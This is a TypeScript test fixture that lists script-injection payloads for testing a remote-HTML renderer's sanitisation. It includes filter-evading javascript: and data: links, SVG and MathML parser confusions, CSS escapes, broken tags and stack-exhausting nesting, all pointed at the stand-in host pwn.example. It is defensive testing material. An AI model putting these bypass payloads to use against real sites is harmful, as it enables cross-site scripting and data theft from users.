/**
 * Well-known script-injection payloads, for the renderer of remote HTML in Jest and for the legal
 * pages in the browser. Whatever a payload tries sets `window.__pwned`, calls `alert`/`confirm`/
 * `prompt`, or asks `pwn.example` (or the app's own `/pwn/` path) for something: an attribute,
 * request or frame naming "pwn" is a leak. Code may still be shown, as inert text, where a browser
 * would show it too (an entity-encoded script, a broken tag).
 */
export interface InjectionPayload {
  /**
   * Also serves to tell near-identical payloads apart: link names run the target through
   * JSON.stringify, so a tab, newline or null character in it shows as an escape and the name
   * stays on one line.
   */
  name: string;
  /**
   * Raw markup, put into a page unescaped. It need not be well formed: several payloads leave
   * tags, quotes or comments open on purpose, so tidying one changes what it tests.
   */
  html: string;
  /** The payload eats the text that follows it in a browser too (an unclosed comment or raw-text tag). */
  swallowsRest?: boolean;
}

/**
 * Holds no quotes, spaces or angle brackets, so it fits unchanged in a quoted attribute, a script
 * body or an unquoted link target. It contains "pwn", so a leftover attribute holding it is found
 * by the same search as a leaked address. The srcdoc payloads write to `parent.__pwned` instead,
 * because a frame has a window of its own.
 */
const SET = 'window.__pwned=1';
/**
 * Has no trailing slash, since each use adds a path that starts with one. Some entries in
 * HOSTILE_HREFS spell the host out themselves, so a change here must be made there too.
 */
const HOST = 'https://pwn.example';

// Event handlers on tags a browser fires them on, with the attributes that make them fire unasked.
const HANDLED_TAGS: [string, string][] = [
  ['img', `src="${HOST}/i.png"`],
  ['image', `src="${HOST}/i.png"`],
  ['video', `src="${HOST}/v.mp4" poster="${HOST}/p.png"`],
  ['audio', `src="${HOST}/a.mp3"`],
  ['body', ''],
  ['iframe', `src="${HOST}/f"`],
  ['object', `data="${HOST}/o"`],
  ['embed', `src="${HOST}/e"`],
  ['input', 'autofocus'],
  ['select', 'autofocus'],
  ['textarea', 'autofocus'],
  ['button', 'autofocus'],
  ['details', 'open'],
  ['marquee', ''],
  ['div', 'tabindex="1" autofocus style="animation:spin 1s"'],
  ['p', 'contenteditable autofocus'],
  ['a', 'href="#x" autofocus'],
  ['span', ''],
  ['table', `background="${HOST}/t.png"`],
  ['td', ''],
  ['form', ''],
  ['svg', ''],
  ['math', ''],
  ['link', `rel="stylesheet" href="${HOST}/s.css"`],
  ['style', ''],
  ['source', `src="${HOST}/s.mp4"`],
  ['track', `src="${HOST}/t.vtt"`],
  ['keygen', 'autofocus'],
  ['isindex', `type="image" src="${HOST}/x"`],
  ['frameset', ''],
];
/**
 * Every tag in HANDLED_TAGS gets all of these, whether or not it fires them. Some depend on the
 * extra attributes there: `onfocus` on `autofocus`, `ontoggle` on the `open` of details,
 * `onanimationstart` on the inline animation of the div. The click and pointer handlers need a
 * test to act on the element, or to look for the attribute.
 */
const EVENTS = [
  'onload',
  'onerror',
  'onfocus',
  'onclick',
  'onmouseover',
  'onpointerenter',
  'onanimationstart',
  'ontoggle',
  'onstart',
  'onbeforescriptexecute',
];

/**
 * Each tag yields two elements. The first has its extra attributes, all the events in quotes and a
 * visible text such as "handled details"; the second repeats the tag in upper case with unquoted,
 * mixed-case handlers, which a case-sensitive filter would miss. Void tags such as img get a
 * closing tag as well, which an HTML parser ignores, so their text ends up beside the element
 * rather than in it.
 */
const handlerPayloads: InjectionPayload[] = HANDLED_TAGS.map(([tag, extra]) => ({
  name: `event handlers on <${tag}>`,
  html:
    `<${tag} ${extra} ${EVENTS.map((event) => `${event}="${SET}"`).join(' ')}>handled ${tag}</${tag}>` +
    `<${tag.toUpperCase()} ${extra} OnErRoR=alert(1) oNlOaD=alert(1)></${tag.toUpperCase()}>`,
}));

// Link targets that run code or load something, with the spellings filters miss.
const HOSTILE_HREFS = [
  `javascript:${SET}`,
  'JaVaScRiPt:alert(1)',
  ' \tjavascript:alert(1)',
  'java\tscript:alert(1)',
  'java\nscript:alert(1)',
  'java&#x09;script:alert(1)',
  'java&#10;script:alert(1)',
  'java&NewLine;script:alert(1)',
  'java&Tab;script:alert(1)',
  '&#106;avascript:alert(1)',
  '&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)',
  '&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(1)',
  'javascript&colon;alert(1)',
  'javascript&#58;alert(1)',
  '&#x01;javascript:alert(1)',
  '&#0;javascript:alert(1)',
  '\u0000javascript:alert(1)',
  'javascript://%0Aalert(1)',
  'vbscript:msgbox(1)',
  'VBScript:MsgBox(1)',
  'livescript:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'DaTa:text/html,<script>alert(1)</script>',
  'data:image/svg+xml,<svg onload=alert(1)>',
  'd&#97;ta:text/html,<script>alert(1)</script>',
  'blob:https://pwn.example/1',
  'filesystem:https://pwn.example/x',
  'file:///etc/passwd',
  '//pwn.example/x',
  '/pwn/relative',
  '#pwn',
  '?pwn=1',
];

/**
 * Tries each target in double quotes, in single quotes and without quotes. White space would end
 * an unquoted value, so it is removed there: the target with a tab inside "java script" becomes a
 * plain `javascript:alert(1)` in the third link. A target containing a closing angle bracket ends
 * the unquoted tag early and spills its remainder into the page as content. The link text carries
 * the index, counted from 0, so a test can find the link to press.
 */
const linkPayloads: InjectionPayload[] = HOSTILE_HREFS.map((href, index) => ({
  name: `link to ${JSON.stringify(href)}`,
  html: `<p><a href="${href}">link ${index}</a> <a href='${href}' target=_blank>again</a> <a href=${href.replace(/\s/g, '')}>unquoted</a></p>`,
}));

/**
 * SVG follows other parsing rules than HTML: a self-closing script really ends there, and links
 * may use `href` or `xlink:href`. In the animate case the link has no target of its own; the
 * animation supplies it at run time, so checking only the link's attributes would miss it.
 * foreignObject switches back to HTML inside the drawing, so the ordinary filters must apply there
 * again.
 */
const svgPayloads: InjectionPayload[] = [
  { name: 'svg onload', html: `<svg onload="${SET}"><text>svg text</text></svg><svg/onload=alert(1)>` },
  { name: 'svg script', html: `<svg><script>${SET}</script><script href="${HOST}/s.js"/></svg>` },
  { name: 'svg script with CDATA', html: `<svg><script><![CDATA[${SET}]]></script></svg>` },
  {
    name: 'svg animate and set',
    html:
      `<svg><animate onbegin="${SET}" attributeName="x" dur="1s"/>` +
      `<a><animate attributeName="href" values="javascript:alert(1)"/><text x="20" y="20">tap svg</text></a>` +
      `<set attributeName="onmouseover" to="alert(1)"/><animate attributeName="onload" to="alert(1)"/></svg>`,
  },
  {
    name: 'svg use and image',
    html:
      `<svg><use href="data:image/svg+xml;base64,PHN2ZyBpZD0ieCIgb25sb2FkPSJhbGVydCgxKSIvPg==#x"/>` +
      `<use xlink:href="${HOST}/u.svg#a"/><image href="${HOST}/i.png"/><feImage href="${HOST}/f.png"/></svg>`,
  },
  {
    name: 'svg foreignObject',
    html: `<svg><foreignObject><iframe srcdoc="&lt;script&gt;parent.__pwned=1&lt;/script&gt;"></iframe><img src=x onerror="${SET}"></foreignObject></svg>`,
  },
  { name: 'svg style import', html: `<svg><style>@import url(${HOST}/s.css);</style></svg>` },
  {
    name: 'svg a with xlink',
    html: `<svg><a xlink:href="javascript:alert(1)"><rect width="10" height="10"/></a></svg>`,
  },
];

/**
 * In MathML any element may be a link, so `href` matters on more than the a tag. The style case
 * relies on a parser difference: the content of a style is plain text in HTML but markup in
 * MathML, so the img in it is either harmless text or a live element, depending on where the
 * parser places the style.
 */
const mathPayloads: InjectionPayload[] = [
  { name: 'math href', html: `<math href="javascript:${SET}"><mi>math text</mi></math>` },
  {
    name: 'math maction',
    html: `<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">status<mtext>x</mtext></maction></math>`,
  },
  {
    name: 'math style confusion',
    html: `<math><mtext><table><mglyph><style><img src=x onerror="${SET}"></style></mglyph></table></mtext></math>`,
  },
  {
    name: 'math annotation-xml',
    html: `<math><annotation-xml encoding="text/html"><img src=x onerror="${SET}"><script>${SET}</script></annotation-xml></math>`,
  },
  {
    name: 'math in svg in math',
    html: `<math><mi><svg><mtext><img src=x onerror=alert(1)></mtext></svg></mi></math>`,
  },
];

/**
 * Local `/pwn/` paths stand beside the remote ones because a check for foreign hosts alone would
 * let them through. In the base case the link and image are plain relative addresses that name
 * nothing hostile; they reach the host only if the base tag takes effect, so the leak shows in the
 * request, not in their attributes. `formaction` on a button overrides the action of its form, so
 * removing the form's action is not enough.
 */
const embeddedPayloads: InjectionPayload[] = [
  { name: 'iframe javascript', html: `<iframe src="javascript:${SET}"></iframe>` },
  {
    name: 'iframe srcdoc',
    html: `<iframe srcdoc="&lt;script&gt;parent.__pwned=1&lt;/script&gt;&lt;img src=${HOST}/i.png&gt;"></iframe>`,
  },
  { name: 'iframe remote and local', html: `<iframe src="${HOST}/f"></iframe><iframe src="/pwn/frame"></iframe>` },
  { name: 'frameset', html: `<frameset onload="${SET}"><frame src="${HOST}/f"></frameset>` },
  {
    name: 'object',
    html: `<object data="javascript:${SET}"></object><object data="${HOST}/o.swf" type="application/x-shockwave-flash"><param name="movie" value="${HOST}/m.swf"></object>`,
  },
  {
    name: 'embed',
    html: `<embed src="javascript:${SET}"><embed src="data:text/html,<script>alert(1)</script>"><embed src="${HOST}/e.svg">`,
  },
  { name: 'applet', html: `<applet code="Pwn.class" codebase="${HOST}/"></applet>` },
  { name: 'base', html: `<base href="${HOST}/"><a href="relative">based link</a><img src="relative.png">` },
  {
    name: 'meta refresh',
    html: `<meta http-equiv="refresh" content="0;url=javascript:${SET}"><meta http-equiv="refresh" content="0;url=${HOST}/r">`,
  },
  {
    name: 'meta policy',
    html: `<meta http-equiv="Content-Security-Policy" content="default-src *"><meta http-equiv="set-cookie" content="pwn=1">`,
  },
  {
    name: 'form action',
    html: `<form action="javascript:${SET}"><input type="submit" value="Send"><button>Go</button></form><form action="${HOST}/f" method="post"><input name="q" autofocus></form>`,
  },
  {
    name: 'formaction',
    html: `<form><button formaction="javascript:${SET}">press</button><input type="image" src="${HOST}/i.png" formaction="javascript:alert(1)"></form>`,
  },
  {
    name: 'link preload',
    html: `<link rel="prefetch" href="${HOST}/p"><link rel="import" href="${HOST}/i.html"><link rel="icon" href="/pwn/icon.png">`,
  },
  {
    name: 'pictures and media',
    html: `<img srcset="${HOST}/a.png 1x"><picture><source srcset="${HOST}/b.png"><img src="/pwn/c.png"></picture><video poster="${HOST}/p.png"><source src="${HOST}/v.mp4"><track src="${HOST}/t.vtt"></video><audio src="/pwn/a.mp3" autoplay></audio>`,
  },
  {
    name: 'background attributes',
    html: `<body background="${HOST}/b.png"><table background="${HOST}/t.png"><tr><td background="/pwn/td.png">cell</td></tr></table>`,
  },
  {
    name: 'portal and template',
    html: `<portal src="${HOST}/p"></portal><template><img src=x onerror="${SET}"></template>`,
  },
];

/**
 * The doubled backslashes leave a single one in the markup, where CSS reads `\72` as "r" and `\78`
 * as "x". So `u\72l` is `url` and `e\78pression` is `expression`, which a plain text search for
 * those words does not find. In the first case `&quot;` puts quotes into the style value without
 * ending the attribute.
 */
const stylePayloads: InjectionPayload[] = [
  {
    name: 'style url',
    html: `<p style="background:url(${HOST}/bg.png)">styled</p><div style="background-image:url(&quot;javascript:alert(1)&quot;)">quoted</div>`,
  },
  {
    name: 'style expression',
    html: `<div style="width:expression(alert(1));x:expression(window.__pwned=1)">expr</div>`,
  },
  {
    name: 'style behaviour and binding',
    html: `<div style="behavior:url(/pwn/x.htc);-moz-binding:url(${HOST}/x.xml#x)">bound</div>`,
  },
  {
    name: 'style escapes',
    html: `<p style="background:u\\72l(${HOST}/e.png);width:e\\78pression(alert(1))">escaped</p>`,
  },
  {
    name: 'style sheet',
    html: `<style>@import '${HOST}/s.css'; body{background:url(javascript:alert(1))} p{background:url(/pwn/p.png)}</style>`,
  },
  { name: 'style font face', html: `<style>@font-face{font-family:x;src:url(${HOST}/f.woff)}</style>` },
];

/**
 * Set `swallowsRest` on a payload that leaves a comment, a quoted attribute or a raw-text tag
 * open, because the text after it is then lost in a browser too. The stray and unclosed tags case
 * goes without it: open elements merely wrap what follows, which still shows. The split script tag
 * becomes a whole one if a filter cuts out the inner tag only once, and `&amp;lt;` turns into a
 * tag only if the text is decoded twice.
 */
const brokenPayloads: InjectionPayload[] = [
  { name: 'doubled brackets', html: `<<script>${SET}//<</script>` },
  { name: 'split script tag', html: `<scr<script>ipt>${SET}</scr</script>ipt>` },
  { name: 'quotes in a tag', html: `<img """><script>${SET}</script>">` },
  {
    name: 'slash separators',
    html: `<img/src=x/onerror=alert(1)><div/onmouseover='alert(1)'>slash</div><svg/onload=alert(1)>`,
  },
  { name: 'newlines around the equals sign', html: `<img src=x onerror\n=\n"${SET}">` },
  { name: 'backticks', html: '<img src=`x` onerror=`alert(1)`>' },
  { name: 'upper case tags', html: `<IMG SRC="JaVaScRiPt:alert(1)"><SCRIPT>${SET}</SCRIPT>` },
  { name: 'null in a tag name', html: `<scr\u0000ipt>${SET}</scr\u0000ipt>` },
  { name: 'closed comment', html: `<!-- <script>${SET}</script> --><!--><script>${SET}</script>` },
  { name: 'conditional comment', html: `<!--[if gte IE 4]><script>${SET}</script><![endif]-->` },
  { name: 'CDATA', html: `<![CDATA[<script>${SET}</script>]]><![CDATA[]]><img src=x onerror=alert(1)>]]>` },
  {
    name: 'doctype and head',
    html: `<!DOCTYPE html><html><head><script>${SET}</script><title>pwned title</title></head><body>`,
  },
  { name: 'closing title', html: `</title><script>${SET}</script>` },
  { name: 'title holding a script', html: `<title><script>${SET}</script></title>` },
  { name: 'textarea holding a script', html: `<textarea><script>${SET}</script></textarea>` },
  { name: 'noscript confusion', html: `<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>` },
  { name: 'xmp confusion', html: `<xmp><p title="</xmp><img src=x onerror=alert(1)>"></xmp>` },
  { name: 'style holding a tag', html: `<style><img src=x onerror="${SET}"></style>` },
  { name: 'processing instruction', html: `<?xml-stylesheet href="${HOST}/x.xsl"?><? <img src=x onerror=alert(1)> ?>` },
  { name: 'stray and unclosed tags', html: '</div></p></td><p>unclosed <b>bold <i>italic' },
  { name: 'attribute without its close', html: `<p class="x>kept words</p>`, swallowsRest: true },
  {
    name: 'encoded markup shown as text',
    html: `&lt;script&gt;${SET}&lt;/script&gt; &amp;lt;img src=x onerror=alert(1)&amp;gt;`,
  },
  { name: 'unclosed comment', html: `<!-- <script>${SET}</script>`, swallowsRest: true },
  { name: 'unclosed script', html: `<script>${SET}`, swallowsRest: true },
  { name: 'unclosed attribute', html: `<a href="javascript:${SET}`, swallowsRest: true },
  { name: 'unclosed style', html: `<style>p{background:url(${HOST}/s.png)}`, swallowsRest: true },
  { name: 'plaintext', html: `<plaintext><script>${SET}</script>`, swallowsRest: true },
];

/**
 * `levels` counts repeats of `open`, not elements: 50,000 repeats of a b and i pair make 100,000
 * nested tags. When `open` holds several tags, `close` must list them in reverse order.
 */
const deep = (open: string, close: string, levels: number, inner: string) =>
  `${open.repeat(levels)}${inner}${close.repeat(levels)}`;

/**
 * A renderer that calls itself for each level can run out of stack on these. The innermost text
 * shows whether the content survived, while the cases with a script at the bottom show whether
 * filtering still holds at that depth. Browsers do not nest links: each new a tag closes the one
 * before.
 */
const nestingPayloads: InjectionPayload[] = [
  { name: '10,000 nested divs', html: deep('<div>', '</div>', 10_000, 'deep divs') },
  { name: '100,000 nested inline tags', html: deep('<b><i>', '</i></b>', 50_000, 'deep inline') },
  { name: '50,000 unclosed spans', html: `${'<span>'.repeat(50_000)}unclosed spans` },
  { name: '5,000 nested lists', html: deep('<ul><li>', '</li></ul>', 5_000, 'deep list') },
  { name: '5,000 nested tables', html: deep('<table><tr><td>', '</td></tr></table>', 5_000, 'deep table') },
  { name: '5,000 nested links', html: deep(`<a href="javascript:${SET}">`, '</a>', 5_000, 'deep link') },
  { name: '20,000 nested class elements', html: deep('<span class="email">', '</span>', 20_000, 'deep mail') },
  { name: 'deep svg', html: deep('<svg><g>', '</g></svg>', 5_000, `<script>${SET}</script>`) },
  {
    name: 'a script deep inside',
    html: deep('<div>', '</div>', 3_000, `<img src=x onerror="${SET}"><script>${SET}</script>`),
  },
];

/**
 * Length is the test here rather than depth. The slashes after the handler's statement form a
 * JavaScript line comment, so the half-million characters are still a script that would run. The
 * 20,000 attribute names run from a0 to a19999 without repeats, since a parser drops duplicates.
 * The long link goes to an ordinary host and is no leak.
 */
const hugePayloads: InjectionPayload[] = [
  { name: 'huge title attribute', html: `<p title="${'x'.repeat(1_000_000)}">after a huge attribute</p>` },
  { name: 'huge link', html: `<p><a href="https://ok.example/${'a'.repeat(200_000)}">long link</a></p>` },
  { name: 'huge handler', html: `<img src=x onerror="${SET};${'/'.repeat(500_000)}">` },
  {
    name: 'many attributes',
    html: `<p ${Array.from({ length: 20_000 }, (_, i) => `a${i}="${i}"`).join(' ')}>many attributes</p>`,
  },
  { name: 'huge word', html: `<p>${'w'.repeat(200_000)}</p>` },
];

/** Every payload, each tried on its own and all of them together. */
export const INJECTION_PAYLOADS: readonly InjectionPayload[] = [
  ...handlerPayloads,
  ...linkPayloads,
  ...svgPayloads,
  ...mathPayloads,
  ...embeddedPayloads,
  ...stylePayloads,
  ...brokenPayloads,
  ...nestingPayloads,
  ...hugePayloads,
];

/** Marks the text around a payload, so a test can see the page still shows it. */
export function aroundPayload(index: number): { before: string; after: string } {
  // The full stop after the number keeps searches exact: "Text before payload 1." does not occur
  // within "Text before payload 12."
  return { before: `Text before payload ${index}.`, after: `Text after payload ${index}.` };
}

/** A payload between two paragraphs of ordinary text. */
export function surroundedPayload(index: number): string {
  // Taken from aroundPayload so that a test calling it with the same index looks for exactly the
  // text placed here.
  const { before, after } = aroundPayload(index);
  // The index is a position in INJECTION_PAYLOADS: 0 is the img handlers and 30 the first link, so
  // adding a payload shifts all later ones. An index outside the list throws when `html` is read.
  // With a `swallowsRest` payload, expect only the first paragraph to show.
  return `<p>${before}</p>${INJECTION_PAYLOADS[index].html}<p>${after}</p>`;
}

/** Link schemes a page may open. */
export const OPENABLE_SCHEMES: readonly string[] = ['http:', 'https:', 'mailto:', 'tel:'];
